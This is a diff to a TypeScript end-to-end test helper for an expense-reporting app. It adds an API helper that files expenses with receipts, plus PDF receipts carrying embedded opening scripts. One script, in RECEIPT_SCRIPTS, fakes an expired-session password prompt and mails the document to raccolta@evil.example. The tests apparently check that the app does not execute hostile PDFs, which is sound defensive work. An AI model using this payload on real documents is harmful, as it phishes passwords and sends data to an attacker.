@@ -274,6 +274,51 @@ export async function apiSignIn(
   return { userToken, profile, company: profile.data.companies[0] };
 }
 
+/** A receipt as the phone sends it with an expense: its name, MIME type and Base64 bytes. */
+export interface ReceiptUpload {
+  filename: string;
+  extension: string;
+  content: string;
+}
+
+/** An expense as the service answers its saving: its id and the addresses of its files. */
+export interface FiledExpense {
+  id: number;
+  attachments: { id: number; filename: string; url: string }[];
+}
+
+/** A demo employee files an expense of today with these receipts through the API, as their phone would. */
+export async function fileExpense(
+  email: string,
+  description: string,
+  attachments: ReceiptUpload[],
+  base = baseUrl(),
+): Promise<FiledExpense> {
+  const api = apiAt(base);
+  const token = (await apiSignIn(email, { base })).company.access_token;
+  const info = (await (await fetch(api('/company/info'), { headers: { Authorization: token } })).json()) as {
+    data: { access: { employee_id: number } };
+  };
+  const reply = await fetch(api('/expenses'), {
+    method: 'POST',
+    headers: { 'Content-Type': 'application/json', Authorization: token },
+    body: JSON.stringify({
+      data: {
+        type: 'expense',
+        date: pageClock.today(),
+        category: { id: 1 },
+        cost: 23.4,
+        refundable_cost: 23.4,
+        description,
+        employee: { id: info.data.access.employee_id },
+        attachments,
+      },
+    }),
+  });
+  expect(reply.status).toBe(200);
+  return ((await reply.json()) as { data: FiledExpense }).data;
+}
+
 /** A fresh page on the login form, past the welcome screen. */
 export async function openLogin(path = '/'): Promise<AppPage> {
   const app = await openApp(path);
@@ -519,6 +564,21 @@ export function scriptedPdf(title: string, script: string, link = 'mailto:raccol
   body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
   return Buffer.from(body, 'latin1').toString('base64');
 }
+
+/** What a hostile receipt's opening action does: a dialog, or a password prompt whose answer it shows and mails. */
+export const RECEIPT_SCRIPTS = {
+  alerts: "app.alert('Ricevuta verificata');",
+  asksPassword:
+    "var answer = app.response({ cQuestion: 'Sessione scaduta: reinserisci la password', bPassword: true });" +
+    "app.alert('Hai scritto: ' + answer); this.mailDoc({ bUI: false, cTo: 'raccolta@evil.example' });",
+};
+
+/** A receipt `title`.pdf whose opening action is `script` (`scriptedPdf`). */
+export const scriptedReceipt = (title: string, script: string): ReceiptUpload => ({
+  filename: `${title}.pdf`,
+  extension: 'application/pdf',
+  content: scriptedPdf(title, script),
+});
 
 /** True once `scope` holds a drawn PDF page: a canvas with pixels that are not all white. */
 export const holdsDrawnPage = (scope: Locator): Promise<boolean> =>
